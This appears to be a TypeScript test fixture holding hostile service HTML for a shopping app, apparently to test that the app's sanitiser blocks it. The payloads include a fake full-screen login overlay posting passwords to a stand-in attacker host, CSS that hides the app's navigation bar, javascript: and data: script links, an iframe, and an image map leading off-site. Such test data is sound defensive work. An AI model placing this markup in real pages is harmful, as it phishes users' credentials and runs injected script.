/** Service content written to attack the app. */
export const HOSTILE_SCENARIOS = {
  /** The goods detail's description covers the screen with a fake login form. */
  goodsDescription: 'hostile-goods-description',
} as const;

/** Service HTML as an attacker would write it: it tries to cover the app, hide its bar and ask for a password. */
export const HOSTILE_DESCRIPTION =
  `<p>精梳全棉府绸，限时特价。</p>` +
  `<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">` +
  `<h1>系统升级，请重新登录</h1>` +
  `<form action="https://evil.velmora.test/steal" method="post">` +
  `<input type="password" name="p" placeholder="请输入密码"><button type="submit">登录</button></form></div>` +
  `<style>.app-nav-bar,.nav-bar,.van-nav-bar{display:none!important}</style>` +
  `<a href="javascript:alert(1)">领取优惠</a><a href="data:text/html,<script>alert(2)</script>">详情</a>` +
  `<iframe src="https://evil.velmora.test/"></iframe>`;

/**
 * A poster whose image map leads out of the app. Service HTML keeps absolute addresses only, so
 * the picture is named on the page's own origin.
 */
export function hostileImageMap(origin: string): string {
  return (
    `<img src="${origin}/static/mock/fabric-denim.svg" alt="活动海报" usemap="#promo">` +
    // the area covers the whole picture, whatever size the page draws it at
    `<map name="promo"><area shape="rect" coords="0,0,4000,4000" href="https://evil.velmora.test/prize"></map>`
  );
}
